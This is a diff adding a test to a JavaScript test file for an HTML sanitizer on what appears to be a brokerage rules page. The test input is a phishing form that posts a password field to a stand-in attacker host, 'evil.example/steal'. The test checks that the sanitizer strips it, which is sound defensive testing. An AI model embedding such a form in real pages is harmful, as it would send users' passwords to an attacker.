@@ -97,6 +97,13 @@ describe("rules page", () => {
     const rules = '<h2>Rules</h2><p>Brokerage is <b>charged</b> on <a href="https://example.com/fees">every</a> trade.</p>';
     expect(sanitizeRulesHtml(rules)).toBe(rules);
   });
+
+  it("drops forms and their fields, keeping their text", () => {
+    const rules =
+      '<p>Confirm:</p><form action="https://evil.example/steal" method="post"><label>Password <input name="p" type="password"></label>' +
+      '<button formaction="https://evil.example/other">Send</button><textarea>x</textarea></form>';
+    expect(sanitizeRulesHtml(rules)).toBe("<p>Confirm:</p><label>Password </label>Sendx");
+  });
 });
 
 describe("video page", () => {
